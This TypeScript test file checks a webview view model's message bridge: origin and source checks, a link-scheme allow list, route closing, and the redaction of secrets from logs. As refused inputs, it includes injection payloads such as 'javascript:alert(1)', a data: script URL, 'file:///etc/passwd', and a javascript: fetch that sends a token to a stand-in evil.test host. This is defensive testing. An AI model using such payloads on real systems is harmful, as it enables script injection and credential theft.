import { AppNavigator } from '../../services/navigation/navigator';
import type { ViewContext } from '../../services/navigation/view_context';
import { MemoryUrlLauncher } from '../../platform/url_launcher.memory';
import { type Toast } from '../../services/toast.service';
import { CustomWebviewViewModel, WebviewHandlers, type WebFrame } from './custom_webview.vm';
import { Platform } from '../../platform/platform';
import { resetAppForTests } from '../../test/reset';
import { Services, resetServicesForTests } from '../../services/services';
import { installMemoryPlatform } from '../../platform/platform.memory';

const WEB = 'https://platform.test';
const PAGE = WEB + '/pages/terms';

let launcher: MemoryUrlLauncher;
let log: ReturnType<typeof vi.spyOn>;

beforeEach(async () => {
  await resetAppForTests();
  launcher = new MemoryUrlLauncher();
  Platform.install({ urlLauncher: launcher });
  // Keeps refusals out of the test output and records them for the test that reads the log.
  log = vi.spyOn(console, 'log').mockImplementation(() => {});
});

afterEach(() => {
  installMemoryPlatform();
  vi.restoreAllMocks();
});

/** "home", then the web page, with its frame attached. */
function openPage(url: string = PAGE) {
  // "home" lies beneath so that a close which popped one route too many would show in the stack.
  const navigator = new AppNavigator();
  void navigator.pushNamed('home');
  const closed = navigator.push({ name: '#webview', arguments: url });
  const context: ViewContext = {
    navigator,
    route: navigator.top!,
    isRtl: false,
    colorScheme: 'light',
  };
  // The web base and language are passed in, so the expected addresses do not depend on the app's
  // settings.
  const vm = new CustomWebviewViewModel(context, url, { webUrl: WEB, languageCode: 'en' });
  // For an address that is not framed, this call already closes the route, before the frame below
  // is attached.
  vm.initialise();
  // The view model compares windows by identity, so a plain object can stand for one.
  const frameWindow = { name: 'the page frame' };
  const frame: WebFrame & { reloads: number } = {
    contentWindow: frameWindow,
    reloads: 0,
    reload() {
      this.reloads++;
    },
  };
  vm.attachFrame(frame);
  const routes = () => navigator.stack.map((route) => route.name);
  // The defaults describe a message that is obeyed; a test overrides only the part it is about. A
  // null source stays null, whereas undefined would fall back to the frame's window.
  const post = (data: unknown, origin = WEB, source: unknown = frameWindow) =>
    vm.onMessage({ origin, source, data });
  return { vm, navigator, frame, frameWindow, routes, post, closed };
}

const closeCall = { handler: WebviewHandlers.closePage };
/**
 * A flag left out is really absent from the list: openCall('tel:+1') carries one argument, so the
 * view model reads undefined as its second.
 */
const openCall = (...args: unknown[]) => ({ handler: WebviewHandlers.openLink, args });

describe('CustomWebviewViewModel bridge', () => {
  // Each unheard row differs from the heard one in the origin or the source alone, so neither
  // check can cover for the other. Origins must match as whole strings: scheme and sub-domain both
  // count.
  it.each([
    { name: 'the page in its frame', origin: WEB, source: 'frame', heard: true },
    { name: 'another origin', origin: 'https://evil.test', source: 'frame', heard: false },
    {
      name: 'the platform over plain HTTP',
      origin: 'http://platform.test',
      source: 'frame',
      heard: false,
    },
    { name: 'a sub-domain', origin: 'https://x.platform.test', source: 'frame', heard: false },
    { name: 'another window of the origin', origin: WEB, source: 'other', heard: false },
    { name: 'no source window', origin: WEB, source: null, heard: false },
  ])('a close call from $name is heard: $heard', ({ origin, source, heard }) => {
    const { post, routes, frameWindow } = openPage();
    const sender = source === 'frame' ? frameWindow : source === 'other' ? {} : null;
    post(closeCall, origin, sender);
    expect(routes()).toEqual(heard ? ['home'] : ['home', '#webview']);
  });

  // The unknown handler is a well-formed call that matches no case of the switch; the other rows
  // are already turned down while the message is being read. null needs its own row because its
  // typeof is also "object".
  it.each([
    ['a bare text', 'handlerClosePage'],
    ['no handler name', { args: [] }],
    ['an unknown handler', { handler: 'handlerReload' }],
    ['arguments that are no list', { handler: WebviewHandlers.openLink, args: 'https://x.test' }],
    ['nothing', null],
  ])('ignores a message that is %s', (_name, data) => {
    const { post, routes } = openPage();
    post(data);
    expect([routes(), launcher.opened]).toEqual([['home', '#webview'], []]);
  });

  // Links come from a message and may be of any type, hence the number and the undefined. The
  // mixed-case row shows that capitals do not get a scheme past the check.
  it.each([
    ['https://shop.test/menu', true],
    ['http://shop.test/menu', true],
    ['tel:+249912345678', true],
    ['mailto:support@shop.test', true],
    ['sms:+249912345678', true],
    ['javascript:alert(1)', false],
    ['JavaScript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['file:///etc/passwd', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['ftp://files.test/a', false],
    ['/relative/path', false],
    [42, false],
    [undefined, false],
  ])('opening %s is allowed: %s', (url, allowed) => {
    const { post, routes } = openPage();
    // With false even an allowed link leaves the page open, so the same stack is expected for
    // every row.
    post(openCall(url, false));
    expect(launcher.opened).toEqual(allowed ? [url] : []);
    // A refused link never closes the page either.
    expect(routes()).toEqual(['home', '#webview']);
  });

  it('logs a refused link by its scheme only: the link may carry a secret', () => {
    const { post } = openPage();
    post(openCall('javascript:fetch("https://evil.test/?token=s3cret")'));
    // Joins every argument of every call, so the text would be found wherever it was logged.
    const logged = log.mock.calls.map((call: unknown[]) => call.join(' ')).join('\n');
    expect(logged).toContain('javascript:');
    expect(logged).not.toContain('s3cret');
  });

  // Only the exact value false keeps the page open; a missing flag counts as true.
  it.each([
    { name: 'no flag closes the page first', args: ['tel:+1'], stays: false },
    { name: 'true closes the page first', args: ['tel:+1', true], stays: false },
    { name: 'false leaves the page open', args: ['tel:+1', false], stays: true },
  ])('open link: $name', async ({ args, stays }) => {
    const { post, routes, closed } = openPage();
    post(openCall(...args));
    // The link is opened even when the page closed first, because the closed check runs before
    // that close and not after it.
    expect(launcher.opened).toEqual(['tel:+1']);
    expect(routes()).toEqual(stays ? ['home', '#webview'] : ['home']);
    if (!stays) await expect(closed).resolves.toBeUndefined();
  });

  it('closes only its own route, once, even with a route above it', () => {
    const { post, navigator, routes, vm } = openPage();
    // The dialog sits on top, so popping the top route instead of the page's own id would remove
    // the wrong one.
    void navigator.push({ name: '#alert', kind: 'dialog' });
    post(closeCall);
    expect(routes()).toEqual(['home', '#alert']);
    // Queued calls after closing, and the back arrow, find it closed.
    post(closeCall);
    post(openCall('https://shop.test/'));
    vm.closePage();
    expect(routes()).toEqual(['home', '#alert']);
    expect(launcher.opened).toEqual([]);
  });

  it('ignores calls once the page has gone by other means', () => {
    const { post, navigator, routes, vm } = openPage();
    navigator.pop();
    // The pop above bypassed closePage(), so it is dispose() that marks the page closed and makes
    // the later call be dropped.
    vm.dispose();
    void navigator.pushNamed('order_details');
    post(closeCall);
    expect(routes()).toEqual(['home', 'order_details']);
  });
});

describe('CustomWebviewViewModel page', () => {
  it('frames a platform page with the language, and shows progress until it has loaded', () => {
    // The address is plain HTTP on purpose: it is upgraded before it is compared with the
    // platform, so it still counts as a platform page.
    const { vm, frame, routes } = openPage('http://platform.test/pages/terms');
    expect([vm.framed, vm.url, routes()]).toEqual([
      true,
      'https://platform.test/pages/terms?lan=en',
      ['home', '#webview'],
    ]);
    // Loading began when openPage() attached the frame.
    expect(vm.loading).toBe(true);
    vm.pageLoaded();
    expect(vm.loading).toBe(false);
    vm.reload();
    expect([vm.loading, frame.reloads]).toEqual([true, 1]);
  });

  it('opens any other site in a browser tab and closes at once', async () => {
    // initialise() has already run inside openPage(), so the tab is open and the route gone by the
    // time this returns.
    const { vm, routes, post, closed } = openPage('https://elsewhere.test/help');
    expect(vm.framed).toBe(false);
    expect(launcher.opened).toEqual(['https://elsewhere.test/help?lan=en']);
    expect(routes()).toEqual(['home']);
    await expect(closed).resolves.toBeUndefined();
    // It never listens to the other site either.
    post(openCall('https://shop.test/'), 'https://elsewhere.test');
    // Still the one address from the start: the posted link added nothing.
    expect(launcher.opened).toHaveLength(1);
  });

  describe('when the browser refuses to open a page (a blocked pop-up)', () => {
    let toasts: Toast[];

    beforeEach(() => {
      resetServicesForTests();
      toasts = [];
      Services.toasts.setPresenter({ show: (toast) => toasts.push(toast) });
      launcher.refusing = true;
    });

    const blocked = 'The browser did not open the page. Allow pop-ups for this app and try again.';

    it('another site still closes the page, with a red toast saying so', async () => {
      const { routes, closed } = openPage('https://elsewhere.test/help?token=secret');
      expect(routes()).toEqual(['home']);
      await expect(closed).resolves.toBeUndefined();
      expect(toasts).toEqual([{ title: 'Error', message: blocked, style: 'error' }]);
      // Logged without the address, which may carry a secret.
      expect(log).toHaveBeenCalledWith(`Error ==> ${blocked}`);
      expect(JSON.stringify(log.mock.calls)).not.toContain('secret');
    });

    it.each([
      ['closing first', undefined, ['home']],
      ['staying open', false, ['home', '#webview']],
    ])('a link from the page, %s, shows the same toast', (_name, closeFirst, left) => {
      const { post, routes } = openPage();
      post(openCall('https://shop.test/', closeFirst));
      expect(routes()).toEqual(left);
      expect(toasts.map((toast) => [toast.style, toast.message])).toEqual([['error', blocked]]);
    });
  });

  // A mailto link may be opened by a message from the page, but as the page's own address only a
  // web link is accepted, so it is refused here and the route closes.
  it.each([['mailto:a@b.test'], ['javascript:alert(1)'], ['']])(
    'closes without opening anything for the address %j',
    (url) => {
      const { routes } = openPage(url);
      expect([routes(), launcher.opened]).toEqual([['home'], []]);
    },
  );
});
